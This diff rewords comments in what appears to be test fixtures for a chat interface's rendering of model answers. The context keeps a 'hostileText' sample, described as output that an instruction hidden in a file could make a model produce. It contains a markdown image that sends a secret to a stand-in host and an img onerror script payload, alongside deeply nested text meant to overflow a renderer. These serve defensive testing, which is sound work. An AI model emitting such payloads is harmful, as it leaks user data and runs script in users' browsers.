@@ -7,7 +7,9 @@ const kindNames: [Attachment['kind'], string][] = [
   ['file', '文件'],
 ];
 
-/** What came with all questions so far, by kind: whoever sends a thread sees whether its files travelled too. */
+/**
+ * Counts the attachments of all questions so far, by kind, so that the user sees whether the thread's files came along.
+ */
 function describeSeen(thread: readonly Attachment[]): string {
   if (thread.length === 0) return '';
   const counts = kindNames.map(
@@ -54,7 +56,7 @@ function longText(): string {
   return text.slice(0, 60_000);
 }
 
-/** What an instruction hidden in a file could make a model write. */
+/** A dangerous answer, as an instruction hidden in a file could make a model write it. */
 const hostileText = `看这张图：![图](https://outside.test/steal.png?said=secret)
 
 <img src="https://outside.test/steal.gif" onerror="document.title='stolen'">
@@ -73,7 +75,7 @@ ${fence}
 
 危险内容到此为止。`;
 
-/** Both overflow or block whoever follows every level. */
+/** Deeply nested quotes and lists, which overflow or block a reader that follows every level. */
 const nestedText = `${'>'.repeat(2000)} 引用\n\n${'- '.repeat(400)}列表\n`;
 
 const ending = '这是一段练习回答，用来查看文字如何逐段出现。😀';
